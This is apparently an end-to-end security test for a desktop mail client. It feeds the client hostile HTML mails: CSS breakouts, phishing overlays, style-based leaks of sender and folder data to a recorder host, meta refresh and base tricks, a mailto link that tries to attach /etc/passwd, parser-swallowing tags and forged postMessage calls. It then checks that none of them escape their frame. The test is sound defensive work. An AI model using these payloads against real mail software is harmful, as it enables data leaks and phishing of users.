// Hostile mail on every road into the app, in the real program: each body of the table is opened,
// replied to, forwarded and printed, and reopened as a draft. After each step the app's own
// document carries no style or element from the mail (its body, rows and pseudo-elements compute
// as before, nothing covers the list), a loopback recorder named in the mail saw no request, and
// the desktop's handler was asked for nothing but the links the test clicked, as the rules for
// links from mail give them. The message frame enforces its own policy. One program start serves
// the whole journey.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { execFile } from 'node:child_process';
import { createServer } from 'node:net';
import { mkdirSync, writeFileSync } from 'node:fs';
import { promisify } from 'node:util';
import { join } from 'node:path';
import { findWindow, programPath, repoRoot, sleep, startDesktop, waitFor } from './support/desktop.mjs';
import { privateHandlers } from './support/handlers.mjs';
import { defaultServicePort, startService } from './support/services.mjs';
import { freePort, startDriver } from './support/webdriver.mjs';
import { keepSession } from './support/session.mjs';

const run = promisify(execFile);
const outDir = join(repoRoot, 'tests', 'e2e', 'out');
const ADA = { email: 'ada@corvane.test', password: 'demo-ada-2026' };
const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';

// Every address the mail names on the recorder, in places only a breakout would load: selectors
// that match the app's own rows, refreshes, base addresses, style sheets, fonts, media.
const hostile = (rec) => [
  [
    'style-breakout',
    `<style>body::after{content:"Session expired, sign in at evil.test";position:fixed;inset:0;z-index:2147483647;background:#c00}
      .email-row__sender[title]{background-image:url(https://${rec}/leak?sender)} .email-row{visibility:hidden}</style/>
     <p class="hx-text">Quarterly numbers</p>`,
  ],
  [
    'unclosed-style',
    `<p class="hx-text">Hello</p><style>@import url(https://${rec}/import.css); body{background:#f0f!important}
      .email-row__sender{display:none} .folder-item{background-image:url(https://${rec}/leak?folder)}`,
  ],
  [
    'print-breakout',
    `<style>p{color:red}} body{display:none!important} .email-row{background-image:url(https://${rec}/leak?print)}</style x>
     <p class="hx-text">Invoice</p><link rel="stylesheet" href="https://${rec}/sheet.css"><link rel="preconnect" href="https://${rec}/">`,
  ],
  [
    'inline-cover',
    `<div id="hx-cover" style="position:fixed;inset:0;z-index:2147483647;background:#0c0;transform:scale(4)">Covered</div>
     <div style="margin-top:-3000px;position:absolute;top:-500px;left:-500px;width:5000px;height:5000px;background:#00c">abs</div>
     <p class="hx-text" style="color:#c00;font-family:Georgia;text-align:center">Styled text stays</p>`,
  ],
  [
    'refresh-and-base',
    `<meta http-equiv="refresh" content="1;url=velmora://localhost/"><meta http-equiv="refresh" content="1;url=about:blank">
     <meta http-equiv="refresh" content="1;url=https://${rec}/refresh"><base href="https://${rec}/">
     <p class="hx-text">Refresh</p><img src="tracker.png" alt=""><a id="hx-relative" href="relative">relative</a>`,
  ],
  [
    'media-and-fonts',
    `<style>@font-face{font-family:hx;src:url(https://${rec}/font.woff)} .hx-text{font-family:hx}</style>
     <p class="hx-text">Media</p><video src="https://${rec}/v.mp4" autoplay muted></video><audio src="https://${rec}/a.mp3" autoplay></audio>
     <object data="https://${rec}/o.swf"></object><iframe src="https://${rec}/frame"></iframe>`,
  ],
  [
    'mail-links',
    `<p class="hx-text">Links</p>
     <p><a id="hx-mail" href="mailto:grace@corvane.test?subject=Hi&attach=/etc/passwd">mail Grace</a></p>
     <p><a id="hx-tel" href="tel:+995555000000">call</a></p>
     <p><img id="hx-map-image" src="${GIF}" width="200" height="40" usemap="#hx-map" alt="map"></p>
     <map name="hx-map"><area shape="rect" coords="0,0,200,40" href="https://example.test/area" alt="area"></map>
     <p><a id="hx-middle" href="https://example.test/middle" style="display:inline-block;padding:8px">middle</a></p>
     <p><a id="hx-middle-tel" href="tel:+995555000001" style="display:inline-block;padding:8px">middle tel</a></p>`,
  ],
  ['swallow-comment', `<p class="hx-text"><a id="hx-link" href="https://example.test/after-comment">link</a></p><!--`],
  [
    'swallow-plaintext',
    `<p class="hx-text"><a id="hx-link" href="https://example.test/after-plaintext">link</a></p><plaintext>`,
  ],
  [
    'swallow-textarea',
    `<p class="hx-text"><a id="hx-link" href="https://example.test/after-textarea">link</a></p><textarea>`,
  ],
];

let desktop;
let service;
let session;
let recorder;
let opened;
let token;
const hits = [];

// Records every connection to its port, and what came first on it.
async function startRecorder() {
  const port = await freePort();
  const server = createServer((socket) => {
    const hit = { first: '' };
    hits.push(hit);
    socket.once('data', (data) => {
      hit.first = data
        .toString('latin1')
        .split('\r\n')[0]
        .replace(/[^\x20-\x7e]/g, '.')
        .slice(0, 80);
      if (hit.first.startsWith('GET ')) socket.end('HTTP/1.1 200 OK\r\ncontent-length: 0\r\nconnection: close\r\n\r\n');
      else socket.destroy();
    });
    socket.on('error', () => {});
    socket.setTimeout(3000, () => socket.destroy());
  });
  await /** @type {Promise<void>} */ (new Promise((done) => server.listen(port, '127.0.0.1', done)));
  return { address: `127.0.0.1:${port}`, close: () => new Promise((done) => server.close(done)) };
}

before(async () => {
  desktop = await startDesktop();
  opened = privateHandlers(desktop.home, ['mailto', 'http', 'https', 'tel']);
  writeFileSync(
    join(desktop.home, 'config', 'user-dirs.dirs'),
    `XDG_DOWNLOAD_DIR="${join(desktop.home, 'downloads')}"\n`,
  );
  recorder = await startRecorder();
  service = await startService(desktop, ['--port', String(defaultServicePort()), '--raw-bodies']);
  const driver = await startDriver(desktop);
  session = await driver.newSession(programPath, ['--automation']);
  await waitFor(() => session.execute("return document.readyState === 'complete' && !!window.__velmora"), {
    what: 'the page',
    timeoutMs: 30000,
  });
  const ada = await service.signIn(ADA.email, ADA.password);
  token = ada.token;
  for (const [name, html] of hostile(recorder.address)) {
    const delivered = await service.call('POST', '/__test/deliver', {
      from: 'Mallory <mallory@evil.test>',
      to: [ADA.email],
      subject: `Hx ${name}`,
      html,
    });
    assert.equal(delivered.status, 200, JSON.stringify(delivered.json));
    const saved = await service.call(
      'POST',
      '/api/dedi/draft',
      { subject: `Hx draft ${name}`, htmlBody: html, body: name },
      token,
    );
    assert.equal(saved.status, 200, JSON.stringify(saved.json));
  }
  await keepSession(session, service, ada);
  await showFolder('Inbox', 'Hx style-breakout');
});

after(async () => {
  await session?.close();
  await recorder?.close();
  await desktop?.stop();
});

// ---------------------------------------------------------------------------------------------
// The app's own document, looked at from inside.

// What a breakout would change: the computed look of the page's body, its pseudo-elements, the
// list's rows and senders and the sidebar's folders (state such as selection only changes colours
// that are not read here), style elements holding the mail's text, and what is hit at the
// centre of a row and of a folder.
const APP_STATE = `
  const read = (element, pseudo, names) => {
    if (!element) return null;
    const style = getComputedStyle(element, pseudo);
    return names.map((name) => name + '=' + style.getPropertyValue(name)).join(';');
  };
  const box = ['display', 'visibility', 'position', 'transform', 'filter', 'opacity', 'background-image', 'z-index', 'clip-path'];
  const page = [...box, 'background-color', 'color', 'font-family', 'overflow'];
  const describe = (hit) => (hit ? hit.outerHTML.slice(0, 160) : 'nothing');
  const centreHits = (selector) => [...document.querySelectorAll(selector)].slice(0, 4).map((element) => {
    const r = element.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return !!hit && element.contains(hit) ? true : describe(hit);
  });
  // The list scrolls (and renders only what is in view): points down its middle hit a row.
  const firstRow = document.querySelector('.email-row');
  let scroller = firstRow?.parentElement;
  while (scroller && !/auto|scroll/.test(getComputedStyle(scroller).overflowY)) scroller = scroller.parentElement;
  const listRect = scroller?.getBoundingClientRect();
  const listHits = listRect ? [0.5, 0.65, 0.8].map((f) => {
    const hit = document.elementFromPoint(listRect.left + listRect.width / 2, listRect.top + listRect.height * f);
    return !!hit?.closest('.email-row') || describe(hit);
  }) : [];
  // A virtual list places its rows itself, so their position is not compared.
  const rowBox = box.filter((name) => name !== 'position' && name !== 'transform');
  const mailText = /hx-|evil\\.test|Session expired|127\\.0\\.0\\.1:\\d+/;
  return {
    html: read(document.documentElement, null, page),
    body: read(document.body, null, page),
    after: read(document.body, '::after', ['content', 'position', 'display']),
    before: read(document.body, '::before', ['content', 'position', 'display']),
    rows: [...document.querySelectorAll('.email-row')].slice(0, 6).map((row) => read(row, null, rowBox)),
    senders: [...document.querySelectorAll('.email-row__sender')].slice(0, 6).map((sender) => read(sender, null, box)),
    folders: [...document.querySelectorAll('.folder-item')].slice(0, 6).map((folder) => read(folder, null, box)),
    listHits,
    folderHits: centreHits('.folder-item'),
    mailStyles: [...document.querySelectorAll('style, link[rel~="stylesheet"]')]
      .filter((node) => mailText.test(node.textContent + (node.href || '')))
      .map((node) => node.outerHTML.slice(0, 120)),
    mailElements: [...document.querySelectorAll('[class*="hx-"], [id^="hx-"], meta[http-equiv="refresh"], base[href]')]
      .map((node) => node.outerHTML.slice(0, 120)),
    path: location.pathname.split('/')[1],
  };`;

let baseline;

async function appState() {
  return session.execute(APP_STATE);
}

// Compares with the look before the journey; the mail's own requests and the desktop's handler
// are checked too, with a moment for anything a breakout would have started.
async function checkApp(step) {
  await sleep(400);
  const state = await appState();
  const { path, ...look } = state;
  const { path: _p, ...before } = baseline;
  // Rows and folders come and go with the list shown; the first ones are compared.
  for (const key of ['rows', 'senders', 'folders', 'folderHits']) {
    const n = Math.min(look[key].length, before[key].length);
    look[key] = look[key].slice(0, n);
    before[key] = before[key].slice(0, n);
  }
  assert.deepEqual(look, before, `${step}: the app's own document changed`);
  assert.ok(['inbox', 'drafts', 'email', 'compose'].includes(path), `${step}: the app went to ${path}`);
  assert.deepEqual(hits, [], `${step}: the recorder was reached`);
  assert.equal((await session.windowHandles()).length, 1, `${step}: a second window`);
}

async function clickByText(selector, text) {
  const found = await session.execute(
    `const el = [...document.querySelectorAll(arguments[0])].find((e) => e.textContent.trim() === arguments[1]);
     if (el) el.click(); return !!el;`,
    [selector, text],
  );
  assert.ok(found, `${selector} "${text}"`);
}

async function showFolder(name, subject) {
  await waitFor(
    async () =>
      session
        .execute(
          `const n = [...document.querySelectorAll('.folder-item__name')].find((e) => e.textContent.trim() === arguments[0]);
           n?.closest('.folder-item').click(); return !!n;`,
          [name],
        )
        .catch(() => false),
    { what: `the folder ${name}`, timeoutMs: 30000 },
  );
  await waitFor(
    async () =>
      session.execute(
        `return [...document.querySelectorAll('.email-row__subject')].some((s) => s.textContent === arguments[0]);`,
        [subject],
      ),
    { what: `${subject} in ${name}`, timeoutMs: 30000 },
  );
}

async function openRow(subject) {
  await session.execute(
    `[...document.querySelectorAll('.email-row')].find((r) => r.querySelector('.email-row__subject')?.textContent === arguments[0])
       .querySelector('.email-row__open').click(); return true;`,
    [subject],
  );
}

// Opens the message and waits for its frame's document to be loaded, its script with it (the
// clicks on links below show the script at work).
async function openMessage(subject) {
  await openRow(subject);
  await waitFor(
    async () =>
      session.execute(`return document.querySelector('iframe.email-frame')?.title === arguments[0];`, [subject]),
    {
      what: `the frame of ${subject}`,
    },
  );
  const frame = await session.findElement('iframe.email-frame');
  await session.switchToFrame(frame);
  try {
    await waitFor(
      async () =>
        session
          .execute(`return !!document.getElementById('mb-wrap') && document.readyState === 'complete';`)
          .catch(() => false),
      { what: "the frame's document" },
    );
  } finally {
    await session.switchToFrame(null);
  }
  return frame;
}

async function inFrame(frame, script, args = []) {
  await session.switchToFrame(frame);
  try {
    return await session.execute(script, args);
  } finally {
    await session.switchToFrame(null);
  }
}

async function inFrameAsync(frame, script, args = []) {
  await session.switchToFrame(frame);
  try {
    return await session.executeAsync(script, args);
  } finally {
    await session.switchToFrame(null);
  }
}

async function toolbar(label) {
  const found = await session.execute(
    `const b = document.querySelector('.reading-toolbar [aria-label="' + arguments[0] + '"]'); if (b) b.click(); return !!b;`,
    [label],
  );
  assert.ok(found, `toolbar button ${label}`);
}

// The compose pane's editor holds the quote, and nothing in it is placed outside the flow.
async function checkEditor(step) {
  await waitFor(async () => session.execute(`return !!document.querySelector('.compose-editor');`), {
    what: `${step}: compose`,
  });
  const editor = await session.execute(`
    const editor = document.querySelector('.compose-editor');
    const lifted = [...editor.querySelectorAll('*')].filter((e) => {
      const s = getComputedStyle(e);
      return !['static', 'relative'].includes(s.position) || s.transform !== 'none' || s.filter !== 'none' || s.zIndex !== 'auto';
    }).map((e) => e.outerHTML.slice(0, 100));
    const wrap = getComputedStyle(editor.parentElement);
    return { html: editor.innerHTML, lifted, contain: wrap.contain, isolation: wrap.isolation };`);
  assert.deepEqual(editor.lifted, [], `${step}: quoted elements placed outside the flow`);
  assert.doesNotMatch(editor.html, /<style|<link|<meta|<base|hx-|position:\s*(fixed|absolute)/i, `${step}: the quote`);
  assert.match(editor.contain, /layout/, `${step}: the editor's box contains its layout`);
  assert.match(editor.contain, /paint/, `${step}: the editor's box contains its paint`);
  assert.equal(editor.isolation, 'isolate');
}

async function cancelCompose() {
  await clickByText('.compose-footer button', 'Cancel');
  await waitFor(async () => session.execute(`return !document.querySelector('.compose-editor');`), {
    what: 'compose closed',
  });
}

// Screen position of an element inside the message frame: the window's corner, the frame's place
// in the page and the element's place in the frame.
async function screenPoint(frame, css, dx = 0.5) {
  const win = await findWindow(desktop);
  const { stdout } = await run('xwininfo', ['-id', win.id], { env: desktop.env });
  const x0 = Number(/Absolute upper-left X:\s+(-?\d+)/.exec(stdout)[1]);
  const y0 = Number(/Absolute upper-left Y:\s+(-?\d+)/.exec(stdout)[1]);
  const f = await session.execute(
    `const r = document.querySelector('iframe.email-frame').getBoundingClientRect(); return [r.left, r.top];`,
  );
  const e = await inFrame(
    frame,
    `const r = document.querySelector(arguments[0]).getBoundingClientRect(); return [r.left, r.top, r.width, r.height];`,
    [css],
  );
  return { x: Math.round(x0 + f[0] + e[0] + e[2] * dx), y: Math.round(y0 + f[1] + e[1] + e[3] / 2) };
}

async function pointerClick(frame, css, button, dx) {
  const { x, y } = await screenPoint(frame, css, dx);
  await run('xdotool', ['mousemove', String(x), String(y), 'click', String(button)], { env: desktop.env });
}

// ---------------------------------------------------------------------------------------------

test(
  'hostile mail stays in its box: opened, replied to, forwarded, printed and reopened as a draft',
  { timeout: 420000 },
  async (t) => {
    baseline = await appState();
    assert.ok(baseline.rows.length >= 3 && baseline.folders.length >= 3, JSON.stringify(baseline));
    assert.ok(
      baseline.listHits.length === 3 && [...baseline.listHits, ...baseline.folderHits].every((hit) => hit === true),
      JSON.stringify(baseline),
    );
    assert.match(baseline.after, /^content=none/);
    const expectedOpened = [];

    for (const [name] of hostile(recorder.address)) {
      const subject = `Hx ${name}`;
      const frame = await openMessage(subject);
      const doc = await inFrame(
        frame,
        `return {
         href: location.href,
         policy: document.head.firstElementChild.getAttribute('http-equiv'),
         refresh: document.querySelectorAll('meta[http-equiv="refresh" i]').length,
         base: [...document.querySelectorAll('base')].map((b) => b.getAttribute('href')),
         text: document.getElementById('mb-wrap').textContent.trim().slice(0, 40),
       };`,
      );
      assert.equal(doc.href, 'about:srcdoc', `${name}: the frame's address`);
      assert.equal(doc.policy, 'Content-Security-Policy', `${name}: the frame's own policy comes first`);
      assert.equal(doc.refresh, 0, `${name}: a refresh in the frame`);
      assert.deepEqual(doc.base, [null], `${name}: a base address in the frame`);
      await checkApp(`${name}, open`);

      if (name === 'refresh-and-base') {
        // A refresh would reload the frame (and the marker would be gone) or take it elsewhere.
        await inFrame(frame, `window.__hxMarker = 'still here'; return true;`);
        await sleep(2500);
        assert.deepEqual(await inFrame(frame, `return [window.__hxMarker, location.href];`), [
          'still here',
          'about:srcdoc',
        ]);
        await checkApp(`${name}, after the refresh time`);
      }

      if (name === 'mail-links') {
        // Nothing that no click stands behind: the frame's own window posting to the page opens nothing.
        await inFrame(
          frame,
          `parent.postMessage({ type: 'vorizeduvor-open-url', url: 'https://example.test/forged', frameId: document.getElementById('mb-wrap').dataset.frameId }, '*');
         return true;`,
        );
        // The frame's own policy, on top of the page's: no other script of the page's origin, no
        // frames, no requests.
        const refused = await inFrameAsync(
          frame,
          `const [service, done] = arguments;
         const seen = [];
         document.addEventListener('securitypolicyviolation', (e) => seen.push(e.violatedDirective));
         // The page's policy allows its own scheme for scripts and frames, and the service for requests.
         const script = document.createElement('script');
         script.src = 'velmora://localhost/favicon.png';
         document.head.appendChild(script);
         const inner = document.createElement('iframe');
         inner.src = 'velmora://localhost/';
         document.body.appendChild(inner);
         fetch(service + '/api/health').catch(() => {});
         setTimeout(() => done(seen.sort()), 1500);`,
          [service.baseUrl],
        ).catch((error) => String(error));
        assert.ok(Array.isArray(refused), String(refused));
        for (const directive of ['connect-src', 'frame-src', 'script-src']) {
          assert.ok(
            refused.some((d) => d.startsWith(directive)),
            `${directive} refused: ${JSON.stringify(refused)}`,
          );
        }

        await session.switchToFrame(frame);
        await session.elementClick(await session.findElement('#hx-mail'));
        await session.elementClick(await session.findElement('#hx-tel'));
        await session.switchToFrame(null);
        await pointerClick(frame, '#hx-map-image', 1, 0.25);
        await pointerClick(frame, '#hx-middle-tel', 2);
        await pointerClick(frame, '#hx-middle', 2);
        expectedOpened.push(
          'mailto:grace@corvane.test?subject=Hi',
          'https://example.test/area',
          'https://example.test/middle',
        );
      }

      if (name.startsWith('swallow-')) {
        // The frame's script runs although the body ends in something that swallows what follows.
        await session.switchToFrame(frame);
        await session.elementClick(await session.findElement('#hx-link'));
        await session.switchToFrame(null);
        expectedOpened.push(`https://example.test/after-${name.slice('swallow-'.length)}`);
      }

      await toolbar('Reply');
      await checkEditor(`${name}, reply`);
      await checkApp(`${name}, reply`);
      if (name === 'inline-cover') {
        // For a look at the quote as the user sees it: its text and colours, nothing over the app.
        mkdirSync(outDir, { recursive: true });
        await run('import', ['-window', (await findWindow(desktop)).id, join(outDir, 'hostile-reply.png')], {
          env: desktop.env,
        });
      }
      await cancelCompose();

      await openMessage(subject);
      await toolbar('Forward');
      await checkEditor(`${name}, forward`);
      await checkApp(`${name}, forward`);
      await cancelCompose();

      await openMessage(subject);
      await toolbar('More');
      await clickByText('.popover--reading-more .popover__item', 'Print email');
      await waitFor(
        async () => session.execute(`return document.querySelectorAll('iframe[data-velmora-print]').length === 1;`),
        {
          what: `${name}: the print frame`,
        },
      );
      const printFrame = await session.findElement('iframe[data-velmora-print]');
      assert.equal(
        await session.execute(`return document.querySelector('iframe[data-velmora-print]').getAttribute('sandbox');`),
        'allow-same-origin allow-modals',
      );
      await waitFor(
        async () => (await inFrame(printFrame, `return document.querySelector('h1')?.textContent ?? '';`)) === subject,
        {
          what: `${name}: the print document`,
        },
      );
      const printed = await inFrame(
        printFrame,
        `return {
         policy: document.head.firstElementChild.getAttribute('http-equiv'),
         scripts: document.scripts.length,
         refresh: document.querySelectorAll('meta[http-equiv="refresh" i], base[href]').length,
         body: document.querySelector('.body').textContent.trim().slice(0, 40),
       };`,
      );
      assert.equal(printed.policy, 'Content-Security-Policy', `${name}: the print document's own policy`);
      assert.equal(printed.scripts, 0);
      assert.equal(printed.refresh, 0);
      await checkApp(`${name}, print`);
      t.diagnostic(`${name}: opened, replied to, forwarded and printed`);
    }

    await showFolder('Drafts', 'Hx draft style-breakout');
    for (const [name] of hostile(recorder.address)) {
      await openRow(`Hx draft ${name}`);
      await checkEditor(`${name}, draft`);
      await checkApp(`${name}, draft`);
      await cancelCompose();
      t.diagnostic(`${name}: reopened as a draft`);
    }

    await waitFor(() => opened.lines().length >= expectedOpened.length, {
      what: 'the links the test clicked to reach the desktop',
      timeoutMs: 15000,
    });
    await sleep(1500);
    assert.deepEqual(hits, [], 'the recorder was reached');
    assert.deepEqual(opened.lines().sort(), expectedOpened.sort(), 'what the desktop was asked to open');
  },
);
